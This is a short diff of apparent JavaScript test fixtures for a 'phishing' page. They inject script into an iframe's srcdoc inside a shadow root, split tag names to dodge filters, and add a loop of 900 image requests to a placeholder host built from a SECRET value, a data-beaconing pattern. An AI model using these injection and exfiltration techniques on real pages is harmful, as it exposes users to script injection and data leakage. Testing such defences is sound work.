@@ -155,6 +155,8 @@ const phishing = (
 <div><template shadowrootmode="open"><iframe srcdoc="<script>(${callFrom(port)})(window)</script>"></iframe></template></div>
 <script>
 chart.innerHTML = '<svg aria-label="Chart" role="img" width="9" height="9"></svg>';
+// As in an exported chat, whose pictures are left out.
+for (let number = 0; number < 900; number += 1) new Image().src = 'https://${SECRET}/' + number;
 const script = '<script>(' + callFrom + ')(window)</' + 'script>';
 // What its text names as a frame is none by now.
 const frame = '<if' + 'rame srcdoc="' + script.replaceAll('"', '&quot;') + '"></iframe>';
